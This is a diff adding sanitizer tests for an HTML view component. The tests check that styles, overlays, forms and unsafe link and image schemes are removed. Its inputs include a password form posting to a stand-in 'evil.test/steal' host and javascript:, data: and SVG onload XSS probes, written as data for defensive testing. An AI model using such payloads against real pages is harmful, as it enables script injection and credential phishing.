@@ -54,6 +54,58 @@ describe("HtmlView", () => {
     window.removeEventListener("error", onError);
   });
 
+  it("drops styles, overlays, forms and form controls, and keeps no class or id", () => {
+    const html = [
+      "<style>body { display: none }</style>",
+      '<div style="position:fixed;inset:0;z-index:9999" class="MuiBackdrop-root" id="root">cover</div>',
+      '<form action="https://evil.test/steal"><input name="pass" type="password"><button>Send</button>',
+      "<select><option>a</option></select><textarea>t</textarea></form>",
+      '<p><font color="red">red</font> <u>under</u> <img src="https://cdn.test/team.png" alt="team" style="width:100vw"></p>',
+    ].join("");
+    const view = document.createElement("div");
+    view.innerHTML = sanitizeHtml(html);
+    expect(view.querySelectorAll("style, form, input, button, select, option, textarea, font")).toHaveLength(
+      0,
+    );
+    expect(view.querySelectorAll("[style], [class], [id]")).toHaveLength(0);
+    expect(view.textContent).toContain("cover");
+    expect(view.querySelector("u")).toHaveTextContent("under");
+    expect(view.querySelector("img")).toHaveAttribute("src", "https://cdn.test/team.png");
+  });
+
+  it.each([
+    ["https://example.test/a", true],
+    ["http://example.test/a", true],
+    ["mailto:help@quovi.test", true],
+    ["tel:+60123456789", true],
+    ["javascript:alert(1)", false],
+    ["data:text/html,<script>alert(1)</script>", false],
+    ["vbscript:msgbox(1)", false],
+    ["ftp://files.test/x", false],
+    ["intent://scan/#Intent;scheme=zxing;end", false],
+  ])("a link to %s keeps its address: %s, and opens outside the app", (href, kept) => {
+    const view = document.createElement("div");
+    view.innerHTML = sanitizeHtml(`<a href="${href}" target="_self" rel="opener">x</a>`);
+    const link = view.querySelector("a")!;
+    if (kept) {
+      expect(link).toHaveAttribute("href", href);
+      expect(link).toHaveAttribute("target", "_blank");
+      expect(link).toHaveAttribute("rel", "noopener noreferrer");
+    } else {
+      expect(link.getAttributeNames()).toEqual([]);
+    }
+  });
+
+  it.each([
+    ["https://cdn.test/a.png", true],
+    ["javascript:alert(1)", false],
+    ["data:image/svg+xml,<svg onload=alert(1)>", false],
+  ])("an image from %s keeps its source: %s", (src, kept) => {
+    const view = document.createElement("div");
+    view.innerHTML = sanitizeHtml(`<img src="${src}" alt="a">`);
+    expect(view.querySelector("img")?.hasAttribute("src")).toBe(kept);
+  });
+
   it.each([
     ["<p>plain</p>", "<p>plain</p>"],
     ["text only", "text only"],
